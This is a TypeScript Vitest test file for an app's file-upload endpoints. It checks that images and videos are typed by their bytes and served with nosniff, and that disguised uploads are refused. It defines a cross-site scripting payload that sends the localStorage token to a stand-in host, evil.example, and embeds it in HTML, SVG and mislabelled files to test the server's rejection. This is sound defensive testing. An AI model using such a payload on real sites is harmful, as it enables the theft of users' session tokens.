// @vitest-environment node
import { describe, expect, it } from 'vitest'
import { encodePng } from '../../scripts/png.mjs'
import { DEMO_MEMBERS } from './sections/members.mjs'
import { bearer, useStandIn } from './testClient'

const [ming] = DEMO_MEMBERS
const { server } = useStandIn()

/**
 * Strings go in as latin1, one byte per character, and arrays as raw byte values, so signatures
 * and size fields can be written side by side.
 */
const bytes = (...parts: (string | number[])[]) =>
  Buffer.concat(parts.map((part) => (typeof part === 'string' ? Buffer.from(part, 'latin1') : Buffer.from(part))))

// the smallest files of each kind the app sends: a picture's header, a video's first box
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16], 'JFIF', [0, 1, 1, 0, 0, 1, 0, 1, 0, 0, 0xff, 0xd9])
const PNG = encodePng(1, Buffer.from([255, 109, 138, 255]))
const GIF = bytes('GIF89a', [1, 0, 1, 0, 0x80, 0, 0, 255, 255, 255, 0, 0, 0, 0x2c, 0, 0, 0, 0, 1, 0, 1, 0, 0, 2, 2, 0x44, 1, 0, 0x3b])
/**
 * The RIFF size 26 counts what follows it: 4 for WEBP, 4 for VP8L, 4 for the chunk size, 13 of
 * data and 1 padding byte.
 */
const WEBP = bytes('RIFF', [26, 0, 0, 0], 'WEBP', 'VP8L', [13, 0, 0, 0, 0x2f, 0, 0, 0, 0x10, 0x07, 0x10, 0x11, 0x11, 0x88, 0x88, 0xfe, 0x07, 0])
/**
 * The box size 24 covers the whole buffer; isoMedia needs at least 16, and the brand isom at byte
 * 8 falls through to mp4.
 */
const MP4 = bytes([0, 0, 0, 24], 'ftyp', 'isom', [0, 0, 2, 0], 'isom', 'mp41')
/**
 * The brand is padded to four characters, so both spaces in 'qt  ' matter: without them isoMedia
 * would not answer mov.
 */
const MOV = bytes([0, 0, 0, 20], 'ftyp', 'qt  ', [0, 0, 0, 0], 'qt  ')
/**
 * The word webm starts at byte 24, within the first 64 bytes that sniffMedia searches after
 * matching the EBML header.
 */
const WEBM = bytes(
  [0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 1, 0x42, 0xf7, 0x81, 1, 0x42, 0xf2, 0x81, 4, 0x42, 0xf3, 0x81, 8, 0x42, 0x82, 0x84],
  'webm',
  [0x42, 0x87, 0x81, 4, 0x42, 0x85, 0x81, 2],
)

// what a page served from the app's origin could do with the stored token
const STEAL = '<script>fetch("//evil.example/?" + localStorage.getItem("token"))</script>'
/**
 * Has the same ftyp box as a video, but its brand heic is in STILL_BRANDS, so isoMedia returns
 * null.
 */
const HEIC = bytes([0, 0, 0, 24], 'ftyp', 'heic', [0, 0, 0, 0], 'mif1', 'heic')

/**
 * No Content-Type is set here: fetch writes the multipart one with its boundary, without which
 * parseBody would find no files.
 */
function upload(endpoint: string, data: Buffer, name: string, type: string) {
  const body = new FormData()
  body.append('file', new Blob([new Uint8Array(data)], { type }), name)
  return fetch(`${server.url}/ondvApi/${endpoint}`, { method: 'POST', headers: { Authorization: bearer(ming.token) }, body })
}

describe('uploads', () => {
  it.each([
    // the browser names a picked file after its object address, without an extension
    ['a camera JPEG', 'orderPictureUpLoad', JPEG, '0b6c1f1e-7a43-4c2e', 'image/jpeg', 'image/jpeg', 'jpg'],
    ['a PNG named and declared as a JPEG', 'shareStorePictureUpLoad', PNG, 'shot.jpg', 'image/jpeg', 'image/png', 'png'],
    ['a GIF declared as nothing', 'orderPictureUpLoad', GIF, 'a', '', 'image/gif', 'gif'],
    ['a WebP', 'orderPictureUpLoad', WEBP, 'a.webp', 'image/webp', 'image/webp', 'webp'],
    ['an MP4', 'videoUpLoad', MP4, 'clip.mp4', 'video/mp4', 'video/mp4', 'mp4'],
    ['a QuickTime film from an iPhone', 'videoUpLoad', MOV, 'IMG_0001.MOV', 'video/quicktime', 'video/quicktime', 'mov'],
    ['a WebM recording', 'videoUpLoad', WEBM, 'rec.webm', 'video/webm', 'video/webm', 'webm'],
  ])('keeps %s and serves it back as what its bytes are, unsniffable', async (_, endpoint, data, name, declared, type, ext) => {
    const reply = await (await upload(endpoint, data, name, declared)).json()
    expect(reply).toMatchObject({ code: 1, data: { id: expect.any(String) } })
    // The address comes back as imgUrl or as videoUrl, so one test body covers both kinds of
    // endpoint.
    const address: string = reply.data.imgUrl ?? reply.data.videoUrl
    // The extension follows the bytes, not the sent name: the PNG sent as shot.jpg must come back
    // as `<id>.png`.
    expect(address).toBe(`${server.url}/files/${reply.data.id}.${ext}`)
    const served = await fetch(address)
    expect([served.status, served.headers.get('content-type'), served.headers.get('x-content-type-options')]).toEqual([200, type, 'nosniff'])
    // Byte equality also shows that the multipart parser leaves binary content whole, such as the
    // CR LF inside the PNG signature.
    expect(Buffer.from(await served.arrayBuffer())).toEqual(data)
  })

  it.each([
    ['an HTML page', 'orderPictureUpLoad', bytes(`<!doctype html>${STEAL}`), 'page.html', 'text/html'],
    ['an SVG with a script', 'orderPictureUpLoad', bytes(`<svg xmlns="http://www.w3.org/2000/svg">${STEAL}</svg>`), 'a.svg', 'image/svg+xml'],
    ['a script named and declared as a PNG', 'shareStorePictureUpLoad', bytes(STEAL), 'a.png', 'image/png'],
    ['a page named and declared as an MP4', 'videoUpLoad', bytes(`<html>${STEAL}`), 'clip.mp4', 'video/mp4'],
    ['a HEIC still, whose box looks like a video’s', 'orderPictureUpLoad', HEIC, 'IMG_0002.HEIC', 'image/heic'],
    ['an empty file', 'orderPictureUpLoad', Buffer.alloc(0), 'a.jpg', 'image/jpeg'],
  ])('refuses %s and keeps nothing', async (_, endpoint, data, name, declared) => {
    // Copied to an array because the map is live; comparing with it, not with an empty list,
    // allows for files already stored by the seed or earlier tests.
    const before = [...server.db.files.keys()]
    const res = await upload(endpoint, data, name, declared)
    // A refused type is still HTTP 200, and only code 0 in the body tells it from a success;
    // runEndpoint answers this before the handler runs.
    expect(res.status).toBe(200)
    expect(await res.json()).toEqual({ code: 0, msg: '文件类型不支持', data: null })
    expect([...server.db.files.keys()]).toEqual(before)
  })
})
